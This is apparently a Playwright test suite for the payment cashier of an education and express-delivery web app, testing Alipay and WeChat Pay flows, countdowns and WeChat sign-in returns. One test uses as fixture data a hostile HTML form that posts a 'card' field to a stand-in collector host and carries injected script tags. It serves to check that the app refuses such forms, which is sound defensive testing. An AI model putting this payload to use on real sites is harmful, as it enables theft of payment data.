import type { Page } from '@playwright/test'
import type { Platform } from '../dev/platform/server'
import { test, expect, failedRequests, fingerTap, signIn, waybillToPay, WECHAT_UA } from './fixtures'

/**
 * Each figure stands in an element of its own, so the patterns used on this text allow white space
 * between the digits.
 */
const digits = (page: Page) => page.locator('.cashier__digits')

// The demo member's order left unpaid at the cashier, and a waybill with its fee still to pay that
// a test makes (WAITING_WAYBILL in an address stands for it); their numbers vary with the day of the run.
const WAITING_ORDER = 'o1017'
const WAITING_WAYBILL = 'WAITING_WAYBILL'
const orderNo = (server: Platform) => server.data().orders.find((o) => o.id === WAITING_ORDER)!.ordNo
const waybillNo = (server: Platform, id: string) => server.data().waybills.find((w) => w.id === id)!.expressNo

test.describe('enrolment cashier', () => {
  test.beforeEach(async ({ page, request, baseURL }) => {
    await signIn(page, request, baseURL!)
  })

  test('shows the order and counts the time down, then leaves for the order list when it runs out', async ({ page, platform }) => {
    await platform.answer('/order/toPayOrder.do', { result: '1', ordId: 'o1001', ordNo: 'DD202600001', ordTotalMoney: 120, hour: '00', min: '00', s: '02' })
    await page.clock.install()
    await page.goto('/#/myOrder/pay?orderId=o1001')
    await expect(page.getByText('订单编号：DD202600001')).toBeVisible()
    await expect(page.getByText('应付金额：￥120', { exact: true })).toBeVisible()
    await expect(page.getByRole('button', { name: '确认支付￥120.00' })).toBeVisible()
    await expect(digits(page)).toHaveText(/0\s*0\s*:\s*0\s*0\s*:\s*0\s*2/)
    await page.clock.runFor(1000)
    await expect(digits(page)).toHaveText(/0\s*0\s*:\s*0\s*0\s*:\s*0\s*1/)
    await page.clock.runFor(1000)
    await expect(page.getByText('订单支付时间到，页面将在3秒后自动关闭')).toBeVisible()
    await page.clock.runFor(3000)
    await expect(page.getByText('订单支付时间到，页面将在0秒后自动关闭')).toBeVisible()
    expect(page.url()).toContain('/myOrder/pay')
    await page.clock.runFor(1000)
    await expect(page).toHaveURL(/#\/orderList$/)
  })

  test('borrows across the hour', async ({ page, platform }) => {
    await platform.answer('/order/toPayOrder.do', { result: '1', ordId: 'o1001', ordNo: 'DD202600001', ordTotalMoney: 120, hour: '01', min: '00', s: '00' })
    await page.clock.install()
    await page.goto('/#/myOrder/pay?orderId=o1001')
    await expect(digits(page)).toHaveText(/0\s*1\s*:\s*0\s*0\s*:\s*0\s*0/)
    await page.clock.runFor(1000)
    await expect(digits(page)).toHaveText(/0\s*0\s*:\s*5\s*9\s*:\s*5\s*9/)
  })

  test('pays through the Alipay web page in a plain browser and ends on the result screen, confirmed by the platform', async ({ page, platform, server }) => {
    const failed = failedRequests(page)
    await page.goto(`/#/myOrder/pay?orderId=${WAITING_ORDER}`)
    await expect(page.getByText(`订单编号：${orderNo(server)}`)).toBeVisible()
    await expect(page.getByRole('radio', { name: '支付宝' })).toHaveAttribute('aria-checked', 'true')
    const pay = page.getByRole('button', { name: /确认支付/ })
    await pay.click()
    await pay.click({ timeout: 1000 }).catch(() => undefined)
    await expect(page.getByRole('heading', { name: '演示支付网关' })).toBeVisible()
    expect((await platform.calls('/order/payEnd.do')).map((c) => c.fields)).toEqual([{ orderId: WAITING_ORDER, ordPaytype: '07' }])
    await fingerTap(page, page.getByRole('button', { name: '确认付款' }))
    await expect(page.getByText('支付成功')).toBeVisible()
    await expect(page.getByText(/\d+s后自动跳转到个人中心/)).toBeVisible()
    expect((await platform.calls('/order/toTradeQueryZFB.html')).map((c) => c.fields.orderNo)).toEqual([orderNo(server)])
    // the gateway's report of the payment was answered before the gateway left
    expect(failed).toEqual([])
    await page.getByRole('button', { name: '完成' }).click()
    await expect(page).toHaveURL(/#\/memberCenter$/)
  })
})

/** A container whose payment modules answer as the test says and record what they were given. */
function containerDouble(page: Page, outcome: { alipayCode?: string; wxConfig?: boolean; wxPay?: boolean }) {
  // Runs in the page before its own scripts and again for each document loaded. The function
  // cannot see the test's variables, so the outcome is handed over as an argument, and an answer
  // left out reaches the app as undefined.
  return page.addInitScript((o) => {
    const w = window as unknown as Record<string, unknown>
    const seen: unknown[] = []
    // The window and the closures below share this one array, so payCalls reads the record in the
    // order the calls were made.
    w.__payCalls = seen
    w.quelmarBridge = {
      requireModule(name: string) {
        // Calls are recorded before they are answered, and the answer comes 10 ms later, so the
        // app cannot rely on a result being there when payOrder returns.
        if (name === 'aliPay') return { payOrder: (options: unknown, done: (r: unknown) => void) => { seen.push(['aliPay', options]); setTimeout(() => done({ code: o.alipayCode }), 10) } }
        if (name === 'wxPay') {
          return {
            // WeChat Pay takes two steps here, config and then pay, each with its own outcome.
            // Both answer with a status, where Alipay answers with a code.
            config: (options: unknown, done: (r: unknown) => void) => { seen.push(['config', options]); setTimeout(() => done({ status: o.wxConfig }), 10) },
            pay: (options: unknown, done: (r: unknown) => void) => { seen.push(['pay', options]); setTimeout(() => done({ status: o.wxPay }), 10) },
          }
        }
        // Any other module is reported as absent.
        return undefined
      },
      // The empty functions are there so that the app can call them; they leave no trace in the
      // record.
      onEvent() {},
      toast() {},
      closeApp() {},
      // The alert is recorded with its text and then dismissed by itself, so the app's step after
      // the alert runs without a click.
      alert(options: { msg: string }, done: () => void) {
        seen.push(['alert', options])
        setTimeout(done, 10)
      },
    }
  }, outcome)
}

/**
 * Moving between "#" screens keeps the document, so the record is still there on the result
 * screen. A full page load would start an empty one.
 */
const payCalls = (page: Page) => page.evaluate(() => (window as unknown as { __payCalls: unknown[] }).__payCalls)

test.describe('enrolment cashier inside the app container', () => {
  test.beforeEach(async ({ page, request, baseURL }) => {
    await signIn(page, request, baseURL!)
  })

  test('hands the Alipay form to the container module, fields serialised, and opens the result on "9000"', async ({ page, server }) => {
    await containerDouble(page, { alipayCode: '9000' })
    await page.goto(`/#/myOrder/pay?orderId=${WAITING_ORDER}`)
    await expect(page.getByText(`订单编号：${orderNo(server)}`)).toBeVisible()
    await page.getByRole('button', { name: /确认支付/ }).click()
    await expect(page).toHaveURL(new RegExp(`#/payResult\\?is_success=T&out_trade_no=${orderNo(server)}$`))
    const [[name, options]] = (await payCalls(page)) as [string, { orderInfo: string }][]
    expect(name).toBe('aliPay')
    const info = new URLSearchParams(options.orderInfo)
    expect(info.get('out_trade_no')).toBe(orderNo(server))
    expect(info.get('subject')).toBe('Quelmar报名订单')
    // the stand-in only sees the learner's return, so the platform has not confirmed the payment
    await expect(page.getByText('支付失败')).toBeVisible()
  })

  test('shows the container alert for a cancelled Alipay payment and can pay again', async ({ page, platform, server }) => {
    await containerDouble(page, { alipayCode: '6001' })
    await page.goto(`/#/myOrder/pay?orderId=${WAITING_ORDER}`)
    await expect(page.getByText(`订单编号：${orderNo(server)}`)).toBeVisible()
    const pay = page.getByRole('button', { name: /确认支付/ })
    await pay.click()
    await expect.poll(async () => ((await payCalls(page)) as unknown[][]).at(-1)).toEqual(['alert', { title: '支付结果', msg: '中途取消支付操作', buttons: ['确定'] }])
    await pay.click()
    await expect.poll(async () => (await platform.calls('/order/payEnd.do')).length).toBe(2)
    expect(page.url()).toContain('/myOrder/pay')
  })

  test('pays by the WeChat Pay module in fen and opens the WeChat result after the alert', async ({ page, platform, server }) => {
    // an amount whose fen a floating-point product gets wrong
    await platform.answer('/order/toPayOrder.do', { result: '1', ordId: WAITING_ORDER, ordNo: orderNo(server), ordTotalMoney: 19.99, hour: '00', min: '20', s: '00' })
    await containerDouble(page, { wxConfig: true, wxPay: true })
    await page.goto(`/#/myOrder/pay?orderId=${WAITING_ORDER}`)
    await page.getByRole('radio', { name: '微信支付' }).click()
    await page.getByRole('button', { name: '确认支付￥19.99' }).click()
    await expect(page).toHaveURL(new RegExp(`#/wxPayResult\\?is_success=T&out_trade_no=${orderNo(server)}$`))
    expect(await payCalls(page)).toEqual([
      ['config', {}],
      ['pay', { description: 'Dravik教育-报名订单', totalFee: 1999, tradeNo: orderNo(server), feeType: 'CNY' }],
      ['alert', { title: '支付结果', msg: '微信支付成功', buttons: ['确定'] }],
    ])
    expect((await platform.calls('/order/payEnd.do')).map((c) => c.fields.ordPaytype)).toEqual(['0904'])
  })

  test('refuses an order of "1,299.00": no figure on the pay bar, no pay call, nothing for the WeChat Pay module', async ({ page, platform }) => {
    await platform.answer('/order/toPayOrder.do', { result: '1', ordId: 'o1002', ordNo: 'DD202600002', ordTotalMoney: '1,299.00', hour: '00', min: '20', s: '00' })
    await containerDouble(page, { wxConfig: true, wxPay: true })
    await page.goto('/#/myOrder/pay?orderId=o1002')
    await expect(page.getByText('订单编号：DD202600002')).toBeVisible()
    await page.getByRole('radio', { name: '微信支付' }).click()
    await page.getByRole('button', { name: '确认支付', exact: true }).click()
    await expect(page.getByText('支付信息有误，请稍后再试')).toBeVisible()
    expect(await platform.calls('/order/payEnd.do')).toHaveLength(0)
    expect(await payCalls(page)).toEqual([])
  })

  test('goes to the member centre without a word when the order is already paid', async ({ page, platform, server }) => {
    await platform.answer('/order/payEnd.do', { result: '0', resultMsg: '订单已支付' })
    await page.goto(`/#/myOrder/pay?orderId=${WAITING_ORDER}`)
    await expect(page.getByText(`订单编号：${orderNo(server)}`)).toBeVisible()
    await page.getByRole('button', { name: /确认支付/ }).click()
    await expect(page).toHaveURL(/#\/memberCenter$/)
  })
})

/** A WeChat bridge that records what it is asked and answers that the payment went through. */
function bridgeDouble(page: Page) {
  return page.addInitScript(() => {
    const w = window as unknown as Record<string, unknown>
    const seen: unknown[] = []
    w.__bridgeCalls = seen
    w.WeixinJSBridge = {
      invoke(name: string, request: unknown, done: (r: unknown) => void) {
        seen.push([name, request])
        setTimeout(() => done({ err_msg: 'get_brand_wcpay_request:ok' }), 10)
      },
    }
  })
}

const bridgeCalls = (page: Page) => page.evaluate(() => (window as unknown as { __bridgeCalls: unknown[] }).__bridgeCalls)

const BRIDGE_FIELDS = { appId: 'wxdemo', timeStamp: '1700000000', nonceStr: 'n1', package: 'prepay_id=p1', signType: 'MD5', paySign: 'S1' }

test.describe('a pay answer of "3", whatever its message', () => {
  const CASES = [
    { cashier: 'enrolment', way: 'Alipay in a plain browser', address: `/#/myOrder/pay?orderId=${WAITING_ORDER}`, path: '/order/payEnd.do', method: '支付宝', answer: { result: '3', resultMsg: '' } },
    { cashier: 'enrolment', way: 'the WeChat Pay module of the app container', container: true, address: `/#/myOrder/pay?orderId=${WAITING_ORDER}`, path: '/order/payEnd.do', method: '微信支付', answer: { result: '3', resultMsg: '其他' } },
    {
      cashier: 'express', way: "WeChat's H5 page", address: `/#/myExpress/pay?expressId=${WAITING_WAYBILL}`, path: '/web/cert/payEnd.do', method: '微信支付',
      answer: { result: '3', resultMsg: '其他', mWebUrl: 'https://wx.tenpay.com/cgi-bin/mmpayweb-bin/checkmweb?prepay_id=9' },
    },
    // inside WeChat the express cashier's own paid text is "运单已支付": this message is just another one
    { cashier: 'express', way: "WeChat's bridge", weChat: true, address: `/#/myExpress/pay?expressId=${WAITING_WAYBILL}&code=C1`, path: '/web/cert/payEnd.do', method: '微信支付', answer: { result: '3', resultMsg: '订单已支付', ...BRIDGE_FIELDS } },
  ]

  for (const { cashier, way, container, weChat, address, path, method, answer } of CASES) {
    test.describe(`${cashier} cashier, ${way}`, () => {
      if (weChat) test.use({ userAgent: WECHAT_UA })

      test('replaces the cashier by the member centre and hands nothing to a payment party', async ({ page, request, baseURL, platform, server }) => {
        const token = await signIn(page, request, baseURL!)
        const to = address.includes(WAITING_WAYBILL) ? address.replace(WAITING_WAYBILL, await waybillToPay(request, baseURL!, token)) : address
        if (container) await containerDouble(page, { alipayCode: '9000', wxConfig: true, wxPay: true })
        if (weChat) await bridgeDouble(page)
        await platform.answer(path, answer)
        // a payment page the cashier leaves for is seen as a navigation, never reached
        await page.route('https://wx.tenpay.com/**', (route) => route.abort())
        await page.goto('/#/orderList')
        await expect(page.getByText(orderNo(server)).first()).toBeVisible()
        await page.evaluate((hash) => {
          window.location.hash = hash
        }, to.slice(1))
        await expect(page.getByText(/(订单|运单)编号：/)).toContainText(/\d/)
        const navigations: string[] = []
        page.on('request', (sent) => {
          if (sent.isNavigationRequest()) navigations.push(sent.url())
        })
        const alerts: string[] = []
        page.on('dialog', (dialog) => {
          alerts.push(dialog.message())
          void dialog.dismiss()
        })
        await fingerTap(page, page.getByRole('radio', { name: method }))
        await fingerTap(page, page.getByRole('button', { name: /确认支付/ }))
        await expect(page).toHaveURL(/#\/memberCenter$/)
        await expect(page.getByText('演示学员')).toBeVisible()
        expect(await platform.calls(path)).toHaveLength(1)
        expect(navigations).toEqual([])
        expect(alerts).toEqual([])
        await expect(page.locator('.van-dialog')).toHaveCount(0)
        if (container) expect(await payCalls(page)).toEqual([])
        if (weChat) expect(await bridgeCalls(page)).toEqual([])
        await page.goBack()
        await expect(page).toHaveURL(/#\/orderList$/)
      })
    })
  }
})

test.describe('inside WeChat, the paid text of the other cashier', () => {
  test.use({ userAgent: WECHAT_UA })

  for (const { cashier, address, number, path, resultMsg } of [
    {
      cashier: 'express', address: `/#/myExpress/pay?expressId=${WAITING_WAYBILL}&code=C1`, number: (server: Platform, id: string) => `运单编号：${waybillNo(server, id)}`,
      path: '/web/cert/payEnd.do', resultMsg: '订单已支付',
    },
    {
      cashier: 'enrolment', address: `/#/myOrder/pay?orderId=${WAITING_ORDER}&code=C1`, number: (server: Platform) => `订单编号：${orderNo(server)}`,
      path: '/order/payEnd.do', resultMsg: '运单已支付',
    },
  ]) {
    test(`is no sign of payment to the ${cashier} cashier: a "1" saying "${resultMsg}" is paid through the bridge`, async ({ page, request, baseURL, platform, server }) => {
      const token = await signIn(page, request, baseURL!)
      const waybill = address.includes(WAITING_WAYBILL) ? await waybillToPay(request, baseURL!, token) : ''
      await bridgeDouble(page)
      await platform.answer(path, { result: '1', resultMsg, ...BRIDGE_FIELDS })
      await page.goto(address.replace(WAITING_WAYBILL, waybill))
      await expect(page.getByText(number(server, waybill))).toBeVisible()
      await fingerTap(page, page.getByRole('button', { name: /确认支付/ }))
      await expect(page).toHaveURL(/#\/wxPayResult\?is_success=T/)
      expect(await bridgeCalls(page)).toEqual([['getBrandWCPayRequest', BRIDGE_FIELDS]])
    })
  }
})

test.describe('a payment form from the platform', () => {
  test.beforeEach(async ({ page, request, baseURL }) => {
    await signIn(page, request, baseURL!)
  })

  test('is refused when it would post to a host that is no allowed gateway, and nothing in it runs', async ({ page, platform, server }) => {
    const hostile =
      '<form id="alipaysubmit" action="https://collector.example/steal" method="post"><input type="hidden" name="card" value="1"></form>' +
      '<script>window.__ran = true</script><img src="x" onerror="window.__ran = true">' +
      "<script>document.forms['alipaysubmit'].submit();</script>"
    await platform.answer('/order/payEnd.do', hostile as never)
    let leftForCollector = false
    await page.route('https://collector.example/**', (route) => {
      leftForCollector = true
      return route.abort()
    })
    await page.goto(`/#/myOrder/pay?orderId=${WAITING_ORDER}`)
    await expect(page.getByText(`订单编号：${orderNo(server)}`)).toBeVisible()
    await page.getByRole('button', { name: /确认支付/ }).click()
    await expect(page.getByText('支付信息有误，请稍后再试')).toBeVisible()
    expect(await page.evaluate(() => (window as unknown as { __ran?: boolean }).__ran)).toBeUndefined()
    expect(leftForCollector).toBe(false)
    expect(page.url()).toContain(`/myOrder/pay?orderId=${WAITING_ORDER}`)
  })

  // a browser sends a form whose method is missing or not one it knows as a GET
  for (const [why, method] of [
    ['without a method', ''],
    ['with an empty method', ' method=""'],
    ['with a method no browser knows', ' method="put"'],
  ]) {
    test(`${why} goes to the gateway as a GET, its fields in the query`, async ({ page, platform, baseURL, server }) => {
      const tradeNo = orderNo(server)
      const form =
        `<form id="alipaysubmit" action="${baseURL}/demo/gateway.html"${method}>` +
        `<input type="hidden" name="out_trade_no" value="${tradeNo}"><input type="hidden" name="subject" value="报名 订单"></form>` +
        "<script>document.forms['alipaysubmit'].submit();</script>"
      await platform.answer('/order/payEnd.do', form as never)
      await page.goto(`/#/myOrder/pay?orderId=${WAITING_ORDER}`)
      await expect(page.getByText(`订单编号：${tradeNo}`)).toBeVisible()
      const sent = page.waitForRequest((asked) => new URL(asked.url()).pathname === '/demo/gateway.html')
      await fingerTap(page, page.getByRole('button', { name: /确认支付/ }))
      const gateway = await sent
      expect(gateway.method()).toBe('GET')
      expect(gateway.postData()).toBeNull()
      expect([...new URL(gateway.url()).searchParams]).toEqual([['out_trade_no', tradeNo], ['subject', '报名 订单']])
      await expect(page.getByText('商品：报名 订单')).toBeVisible()
      await expect(page.getByText(`交易号：${tradeNo}`)).toBeVisible()
    })
  }
})

test.describe('cashiers inside WeChat', () => {
  test.use({ userAgent: WECHAT_UA })
  const AT_THE_CASHIER = new RegExp(`/#/myOrder/pay\\?orderId=${WAITING_ORDER}$`)
  /** Every return address WeChat's authorize endpoint has sent the learner back to. */
  let returns: string[] = []

  test.beforeEach(async ({ page, request, baseURL }) => {
    await signIn(page, request, baseURL!)
    returns = []
    // WeChat's authorize endpoint sends the learner back with a code and the state it was given,
    // added before the address's "#"
    await page.route('https://open.weixin.qq.com/**', (route) => {
      const asked = new URL(route.request().url())
      const [document, hash] = asked.searchParams.get('redirect_uri')!.split('#')
      const back = `${document}${document.includes('?') ? '&' : '?'}code=CODE42&state=${asked.searchParams.get('state')}#${hash}`
      returns.push(back)
      return route.fulfill({ status: 302, headers: { location: back } })
    })
    await page.addInitScript(() => {
      const w = window as unknown as Record<string, unknown>
      const seen: unknown[] = []
      w.__bridgeCalls = seen
      // WeChat's bridge arrives a moment after the page, announced by its ready event
      setTimeout(() => {
        w.WeixinJSBridge = {
          invoke(name: string, request: unknown, done: (r: unknown) => void) {
            seen.push([name, request])
            setTimeout(() => done({ err_msg: 'get_brand_wcpay_request:ok' }), 10)
          },
        }
        document.dispatchEvent(new Event('WeixinJSBridgeReady'))
      }, 300)
    })
  })

  test('signs in through WeChat, hands the code over, and pays through the bridge', async ({ page, platform, server }) => {
    await platform.answer('/order/toTradeQueryWx.html', { result: '1' }, { orderNo: orderNo(server) })
    await page.goto(`/#/myOrder/pay?orderId=${WAITING_ORDER}`)
    await expect.poll(async () => (await platform.calls('/order/toWxPayInitByUrl.do')).length).toBe(1)
    // the page's address as it was loaded, up to its "#"
    expect((await platform.calls('/order/toWxPayInitByUrl.do'))[0].fields).toEqual({ url: returns[0].split('#')[0], code: 'CODE42' })
    expect(returns[0]).toMatch(new RegExp(`/\\?code=CODE42&state=[0-9a-f]{16}#/myOrder/pay\\?orderId=${WAITING_ORDER}$`))
    // code and state are gone from the address, and so from what a reload or the way back brings
    await expect(page).toHaveURL(AT_THE_CASHIER)
    expect(page.url()).not.toMatch(/code=|state=/)
    await expect(page.getByText(`订单编号：${orderNo(server)}`)).toBeVisible()
    await expect(page.getByRole('radio')).toHaveCount(1)
    await expect(page.getByRole('radio', { name: '微信支付' })).toHaveAttribute('aria-checked', 'true')
    await page.getByRole('button', { name: /确认支付/ }).click()
    await expect(page.getByText('支付成功')).toBeVisible()
    expect((await platform.calls('/order/payEnd.do')).map((c) => c.fields)).toEqual([{ orderId: WAITING_ORDER, ordPaytype: '0901' }])
    expect(page.url()).toMatch(new RegExp(`#/wxPayResult\\?is_success=T&out_trade_no=${orderNo(server)}$`))
    const [[name, request]] = await page.evaluate(() => (window as unknown as { __bridgeCalls: [string, Record<string, string>][] }).__bridgeCalls)
    expect(name).toBe('getBrandWCPayRequest')
    expect(Object.keys(request)).toEqual(['appId', 'timeStamp', 'nonceStr', 'package', 'signType', 'paySign'])
    expect(request.package).toBe(`prepay_id=demo_${orderNo(server)}`)
  })

  test('hands a return over once: the same return address loaded again sends nothing and signs in no more', async ({ page, platform, server }) => {
    await page.goto(`/#/myOrder/pay?orderId=${WAITING_ORDER}`)
    await expect.poll(async () => (await platform.calls('/order/toWxPayInitByUrl.do')).length).toBe(1)
    await expect(page.getByText(`订单编号：${orderNo(server)}`)).toBeVisible()
    await page.goto(returns[0])
    await expect.poll(async () => (await platform.calls('/order/toPayOrder.do')).length).toBe(2)
    await expect(page.getByText(`订单编号：${orderNo(server)}`)).toBeVisible()
    await expect(page).toHaveURL(AT_THE_CASHIER)
    expect(returns).toHaveLength(1)
    expect(await platform.calls('/order/toWxPayInitByUrl.do')).toHaveLength(1)
  })

  for (const [why, address] of [
    ['without a state', `/?code=FORGED#/myOrder/pay?orderId=${WAITING_ORDER}`],
    ['with a state it never sent', `/?code=FORGED&state=wx_state#/myOrder/pay?orderId=${WAITING_ORDER}`],
    ["with the code in the screen's query and no state", `/#/myOrder/pay?orderId=${WAITING_ORDER}&code=FORGED`],
  ]) {
    test(`sends nothing for a return ${why}`, async ({ page, platform, server }) => {
      await page.goto(address)
      await expect(page.getByText(`订单编号：${orderNo(server)}`)).toBeVisible()
      await expect(page).toHaveURL(AT_THE_CASHIER)
      expect(await platform.calls('/order/toWxPayInitByUrl.do')).toHaveLength(0)
      expect(returns).toHaveLength(0)
    })
  }

  test('shows the duplicate-order box and its way to the order list', async ({ page, platform, server }) => {
    await platform.answer('/order/payEnd.do', { result: '0', resultMsg: '201 商户订单号重复' })
    await page.goto(`/#/myOrder/pay?orderId=${WAITING_ORDER}`)
    await expect.poll(async () => (await platform.calls('/order/toWxPayInitByUrl.do')).length).toBe(1)
    await expect(page.getByText(`订单编号：${orderNo(server)}`)).toBeVisible()
    await page.getByRole('button', { name: /确认支付/ }).click()
    await expect(page.getByText('微信不支持更改订单金额或支付渠道，请删除订单重新报名')).toBeVisible()
    await page.getByRole('button', { name: '取消' }).click()
    await expect(page.getByText('微信不支持更改订单金额或支付渠道，请删除订单重新报名')).toBeHidden()
    await page.getByRole('button', { name: /确认支付/ }).click()
    await page.getByRole('button', { name: '确定' }).click()
    await expect(page).toHaveURL(/#\/orderList$/)
  })
})
